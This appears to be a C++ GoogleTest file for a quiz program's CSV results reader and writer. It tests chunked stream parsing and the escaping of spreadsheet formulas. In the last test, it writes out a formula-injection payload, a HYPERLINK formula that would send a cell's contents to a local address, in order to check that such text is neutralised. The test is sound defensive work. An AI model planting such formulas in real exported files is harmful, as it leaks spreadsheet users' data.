// SPDX-License-Identifier: GPL-3.0-or-later
#include "klasse/ergebnisstrom.h"

#include "klasse/csvzeilen.h"
#include "klasse/ergebniszeile.h"
#include "scoring/datensatz.h"
#include "tests/support/saat.h"

#include <gtest/gtest.h>

#include <algorithm>
#include <cstddef>
#include <cstdint>
#include <random>
#include <string>
#include <string_view>
#include <utility>
#include <vector>

namespace minurix {
namespace {

// 2026-01-15T12:00:00Z.
constexpr std::int64_t winter = 1768478400;

Spiel EinSpiel(std::string anmeldename, std::string rechner = "pc07", std::string version = "1.5") {
    Spiel spiel;
    spiel.bilanz.gestellt = 3;
    spiel.bilanz.richtigImVersuch = {1, 1, 0};
    spiel.bilanz.verloren = 1;
    spiel.bilanz.punkte = -4;
    spiel.umstaende = {{winter, 60},
                       {winter + 300, 60},
                       std::move(anmeldename),
                       std::move(rechner),
                       std::move(version)};
    return spiel;
}

std::string Zeile(const Spiel& spiel) {
    return Datensatz(spiel.bilanz, spiel.umstaende);
}

std::string Viele(const std::string& zeile, int anzahl) {
    std::string text;
    for (int i = 0; i < anzahl; ++i) {
        text += zeile;
    }
    return text;
}

// What the stream makes of a text given in pieces: every line that is no record as --sammle
// tells them, and the file as the class overview keeps it.
struct Gestueckelt {
    std::vector<Zeilenfehler> erzaehlt;
    Ergebnisdatei behalten;
};

Gestueckelt InStuecken(std::string_view text, std::size_t groesse) {
    Ergebnisstrom strom;
    Gestueckelt alles;
    const auto nimm = [&alles](Ergebnisdatei teil) {
        if (teil.keineErgebnisdatei) {
            EXPECT_FALSE(alles.behalten.keineErgebnisdatei) << "a second verdict";
        }
        EXPECT_EQ(teil.weitereFehler, 0U) << "a line that is none not told";
        alles.erzaehlt.insert(alles.erzaehlt.end(), teil.fehler.begin(), teil.fehler.end());
        alles.behalten.NimmFortsetzung(std::move(teil));
    };
    for (std::size_t i = 0; i < text.size(); i += groesse) {
        nimm(strom.Lies(text.substr(i, groesse)));
    }
    nimm(strom.Ende());
    return alles;
}

void ErwarteGleich(const Gestueckelt& ist, const Ergebnisdatei& soll) {
    EXPECT_EQ(ist.behalten.keineErgebnisdatei, soll.keineErgebnisdatei);
    EXPECT_EQ(ist.behalten.spiele, soll.spiele);
    EXPECT_EQ(ist.behalten.weitereFehler, soll.weitereFehler);
    EXPECT_EQ(ist.behalten.fehler.size(), soll.fehler.size());
    ASSERT_EQ(ist.erzaehlt.size(), soll.fehler.size() + soll.weitereFehler);
    for (std::size_t i = 0; i < soll.fehler.size(); ++i) {
        EXPECT_EQ(ist.erzaehlt[i].zeile, soll.fehler[i].zeile) << i;
        EXPECT_EQ(ist.erzaehlt[i].grund, soll.fehler[i].grund) << i;
        EXPECT_EQ(ist.behalten.fehler.at(i).zeile, soll.fehler[i].zeile) << i;
        EXPECT_EQ(ist.behalten.fehler.at(i).grund, soll.fehler[i].grund) << i;
    }
    for (std::size_t i = 1; i < ist.erzaehlt.size(); ++i) {
        EXPECT_LT(ist.erzaehlt[i - 1].zeile, ist.erzaehlt[i].zeile) << "in the order of the lines";
    }
}

// However the file's bytes come, the stream finds every game and every broken line, with its
// number, exactly as the reader does in the whole text: lines that span a piece's end, a field
// with line ends in quotes, a header again further down, LF alone, a line quoted wrongly, a
// last line cut off, and more lines that are none than the overview names, each one told to
// --sammle and the first of them kept for the overview.
TEST(Ergebnisstrom, ReadsAsTheReaderReadsTheWholeText) {
    const std::string gut = Zeile(EinSpiel("anna"));
    const std::string zweiZeilen = Zeile(EinSpiel("zwei\r\nZeilen;\"x\""));
    std::string nurLf = Zeile(EinSpiel("ben"));
    nurLf.replace(nurLf.size() - 2, 2, "\n");
    std::string lange;
    for (int i = 0; i < 30; ++i) {
        lange += Zeile(EinSpiel("kind" + std::to_string(i)));
    }
    const std::vector<std::string> texte = {
        Dateianfang() + gut + "\r\n" + zweiZeilen + "a;b\r\n" + Dateianfang() + nurLf +
            "em\"il;x\r\n" + "\"zu\"x;y\n" + lange + lange + lange + gut + gut.substr(0, 40),
        Dateianfang() + gut + "\"offen;" + gut + gut,
        Dateianfang(),
        Dateianfang() + gut,
        "",
        "\xEF\xBB\xBF",
        "Klasse 7b\r\n" + gut,
        Dateianfang().substr(0, 100),
        "Einkauf;Milch\r\n" + gut,
        Dateianfang() + zweiZeilen + "x;\"y\r\n" + gut + "z;\"w\"q\r\n" + gut + "abgeschnitten;\"",
        Dateianfang() + Viele("x\r\n", 30) + zweiZeilen + Viele("y\n", 30) + gut,
        Dateianfang() + Viele("a;b\r\n" + gut, 100) + Viele("\"\"x\r\n", 100),
    };
    for (const std::string& text : texte) {
        const Ergebnisdatei ganz = LiesErgebnisdatei(text);
        for (const std::size_t groesse :
             {std::size_t{1}, std::size_t{2}, std::size_t{3}, std::size_t{7}, std::size_t{100},
              std::size_t{4096}, text.size() + 1}) {
            SCOPED_TRACE(text.substr(0, 40) + " in pieces of " + std::to_string(groesse));
            ErwarteGleich(InStuecken(text, groesse), ganz);
        }
    }
}

// Texts put together at random from pieces of lines, the header, quotes, separators and line
// ends, read in pieces of random sizes: the stream always comes to what the reader does in the
// whole text.
TEST(Ergebnisstrom, ReadsAnyTextAsTheReaderDoes) {
    std::mt19937 zufall(testhilfe::Saat());
    const std::string gut = Zeile(EinSpiel("anna"));
    const std::vector<std::string> teile = {Dateianfang(),
                                            gut,
                                            gut.substr(0, 37),
                                            gut.substr(37),
                                            "\"",
                                            "\"\"",
                                            ";",
                                            "\r\n",
                                            "\n",
                                            "\r",
                                            "x",
                                            "\xEF\xBB\xBF",
                                            Zeile(EinSpiel("\"a;\r\nb\""))};
    for (int lauf = 0; lauf < 300; ++lauf) {
        std::string text = zufall() % 4 == 0 ? "" : Dateianfang();
        const std::size_t anzahl = zufall() % 40;
        for (std::size_t i = 0; i < anzahl; ++i) {
            text += teile.at(zufall() % teile.size());
        }
        const std::size_t groesse = 1 + zufall() % 300;
        SCOPED_TRACE(testing::Message() << "run " << lauf << " in pieces of " << groesse);
        ErwarteGleich(InStuecken(text, groesse), LiesErgebnisdatei(text));
    }
}

// A file whose first line is not whole within the first bytes is no results file, and that is
// said before the rest is read; after that the stream takes nothing more.
TEST(Ergebnisstrom, JudgesAFileByItsFirstBytes) {
    Ergebnisstrom strom;
    const std::string nullen(Ergebnisstrom::kopfHoechstens - 1, '\0');
    const Ergebnisdatei vorher = strom.Lies(nullen);
    EXPECT_FALSE(vorher.keineErgebnisdatei);
    const Ergebnisdatei urteil = strom.Lies(std::string(1, '\0'));
    ASSERT_TRUE(urteil.keineErgebnisdatei);
    EXPECT_EQ(*urteil.keineErgebnisdatei, *LiesErgebnisdatei("Klasse 7b\r\n").keineErgebnisdatei);
    const Ergebnisdatei danach = strom.Lies(Dateianfang() + Zeile(EinSpiel("anna")));
    EXPECT_FALSE(danach.keineErgebnisdatei);
    EXPECT_TRUE(danach.spiele.empty());
    EXPECT_TRUE(strom.Ende().spiele.empty());

    // A first line that is whole is judged at once, before any more comes.
    Ergebnisstrom notiz;
    EXPECT_TRUE(notiz.Lies("Klasse 7b\r\n").keineErgebnisdatei);
}

// The games come a piece at a time, each once its line is whole and none before, also around a
// line longer than many pieces.
TEST(Ergebnisstrom, GivesTheGamesOfEachLineOnceItIsWhole) {
    const std::string gut = Zeile(EinSpiel("anna"));
    const std::string lang = Zeile(EinSpiel(std::string(std::size_t{1} << 20, 'x')));
    const std::string text = Dateianfang() + Viele(gut, 100) + lang + Viele(gut, 10);
    const auto ganzeZeilen = [&](std::size_t bytes) {
        if (bytes < Dateianfang().size()) {
            return std::size_t{0};
        }
        bytes -= Dateianfang().size();
        if (bytes < 100 * gut.size()) {
            return bytes / gut.size();
        }
        bytes -= 100 * gut.size();
        return bytes < lang.size() ? std::size_t{100} : 101 + (bytes - lang.size()) / gut.size();
    };
    constexpr std::size_t groesse = 1000;
    Ergebnisstrom strom;
    std::size_t spiele = 0;
    for (std::size_t i = 0; i < text.size(); i += groesse) {
        const Ergebnisdatei teil = strom.Lies(std::string_view(text).substr(i, groesse));
        spiele += teil.spiele.size();
        const std::size_t bytes = std::min(i + groesse, text.size());
        SCOPED_TRACE(testing::Message() << "after " << bytes << " bytes");
        EXPECT_LE(spiele, ganzeZeilen(bytes)) << "a game before its line is whole";
        if (bytes < Dateianfang().size() + 100 * gut.size()) {
            EXPECT_GE(spiele + 1, ganzeZeilen(bytes)) << "a whole line not read";
        }
        EXPECT_TRUE(teil.fehler.empty());
    }
    spiele += strom.Ende().spiele.size();
    EXPECT_EQ(spiele, 111U);
}

// The line of a game read back is the line the game wrote; texts that a spreadsheet would run
// as a formula are marked, and a game of the earlier version keeps that version's fields.
TEST(Ergebniszeile, WritesTheGamesLineWithEveryTextAsText) {
    const Spiel echt = EinSpiel("anna");
    EXPECT_EQ(Ergebniszeile(echt), Zeile(echt));
    const Spiel vonHand =
        EinSpiel("=HYPERLINK(\"http://127.0.0.1:9/?\"&C2;\"Note 1\")", "-2+3", "@SUM(1+1)");
    Spiel markiert = vonHand;
    markiert.umstaende.anmeldename = "'" + vonHand.umstaende.anmeldename;
    markiert.umstaende.rechner = "'-2+3";
    markiert.umstaende.version = "'@SUM(1+1)";
    EXPECT_EQ(Ergebniszeile(vonHand), Zeile(markiert));
    // Marked once, not again.
    EXPECT_EQ(Ergebniszeile(markiert), Zeile(markiert));

    Spiel frueher = vonHand;
    frueher.mitUebung = false;
    const Ergebnisdatei gelesen = LiesErgebnisdatei(Dateianfang() + Ergebniszeile(frueher));
    ASSERT_EQ(gelesen.spiele.size(), 1U);
    EXPECT_FALSE(gelesen.spiele.front().mitUebung);
    EXPECT_EQ(gelesen.spiele.front().umstaende, markiert.umstaende);
    const std::string zeile = Ergebniszeile(frueher);
    CsvZerleger zerleger(zeile);
    EXPECT_EQ(zerleger.Naechste().felder.size(), spaltenFruehererFassung);
    EXPECT_TRUE(zerleger.AmEnde());
}

} // namespace
} // namespace minurix
